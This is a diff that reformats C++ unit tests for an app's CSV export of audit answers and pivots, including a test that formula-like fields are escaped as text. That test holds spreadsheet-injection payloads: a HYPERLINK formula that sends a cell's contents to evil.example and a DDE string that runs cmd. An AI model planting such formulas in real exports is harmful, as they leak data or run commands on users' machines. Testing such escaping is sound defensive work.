@@ -201,7 +201,8 @@ TEST_F(AnswerLabelsTest, TheCsvOfATableAndOfAPivotReadsBackAsShown) {
     // The criterion first, then site, job and each date in a column of its own.
     EXPECT_EQ(read[0], QStringList({"Criterion", criterion}));
     EXPECT_EQ(read[1], QStringList({"Site", "Job", "Start", "Last updated", "Answer"}));
-    EXPECT_EQ(read[2], QStringList({"Depot, North", "JOB-1", "2024-03-05", "2024-03-07", "Dusty, \"very\"\nsee photo"}));
+    EXPECT_EQ(read[2], QStringList({"Depot, North", "JOB-1", "2024-03-05", "2024-03-07",
+                                    "Dusty, \"very\"\nsee photo"}));
     EXPECT_EQ(read[3][4], "ok\r\nfine");
 
     AnalyticsResultModel filtered;
@@ -217,8 +218,10 @@ TEST_F(AnswerLabelsTest, TheCsvOfATableAndOfAPivotReadsBackAsShown) {
     pivot.show(AnalyticsType::Pivot, rag,
                {AnalyticsResult{{}, QString(), "R", 3, std::nullopt}, AnalyticsResult{{}, QString(), "G", 1, std::nullopt}});
     EXPECT_EQ(readCsv(AnalyticsCsv::Text(pivot, "Site Audit > Fire > Exits > State")),
-              QList<QStringList>(
-                  {{"Criterion", "Site Audit > Fire > Exits > State"}, {"Answer", "Job Count"}, {"Poor", "3"}, {"Good", "1"}}));
+              QList<QStringList>({{"Criterion", "Site Audit > Fire > Exits > State"},
+                                  {"Answer", "Job Count"},
+                                  {"Poor", "3"},
+                                  {"Good", "1"}}));
     EXPECT_EQ(AnalyticsCsv::FileName("Site/Audit", "Fire: exits?", QDate(2024, 3, 5)),
               "Site_Audit - Fire_ exits_ - 2024-03-05.csv");
 }
@@ -254,7 +257,8 @@ TEST_F(AnswerLabelsTest, ACsvFieldThatStartsLikeAFormulaIsWrittenAsText) {
         EXPECT_EQ(read[2 + i], QStringList({neutral, neutral, "", "", neutral})) << i;
     }
     // Quoted as well, so that no reader splits the field or drops the quote.
-    EXPECT_TRUE(bytes.startsWith("Criterion,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Open\"\")\"\r\n"));
+    EXPECT_TRUE(
+        bytes.startsWith("Criterion,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Open\"\")\"\r\n"));
     EXPECT_TRUE(bytes.contains("\r\n\"'+cmd|' /C calc'!A0\",\"'+cmd|"));
     // Only the start of a field counts.
     EXPECT_EQ(read.last(), QStringList({"a=b", "JOB-7", "", "", "1-2"}));
@@ -541,13 +545,9 @@ TEST_F(AnalyticsTest, TheShownResultIsSharedAsACsvFileInTheReportFolder) {
     ASSERT_EQ(rows.size(), 2 + form->pnlResultsList()->count());
     EXPECT_EQ(rows[0], QStringList({"Criterion", criterion + " = \"Yes\""}));
     EXPECT_EQ(rows[1], QStringList({"Site", "Job", "Start", "Last updated"}));
-    EXPECT_EQ(rows[2], QStringList({first.SiteName, first.Job->Reference,
-                                    QDate(first.Job->ExpectedStartDate.year(), first.Job->ExpectedStartDate.month(),
-                                          first.Job->ExpectedStartDate.day())
-                                        .toString(Qt::ISODate),
-                                    QDate(first.Job->LastUpdated.year(), first.Job->LastUpdated.month(),
-                                          first.Job->LastUpdated.day())
-                                        .toString(Qt::ISODate)}));
+    const auto day = [](const DateTimeOffset& d) { return QDate(d.year(), d.month(), d.day()).toString(Qt::ISODate); };
+    EXPECT_EQ(rows[2], QStringList({first.SiteName, first.Job->Reference, day(first.Job->ExpectedStartDate),
+                                    day(first.Job->LastUpdated)}));
 }
 
 TEST_F(AnalyticsTest, APivotLeavesOutTheTypesItCannotCount) {
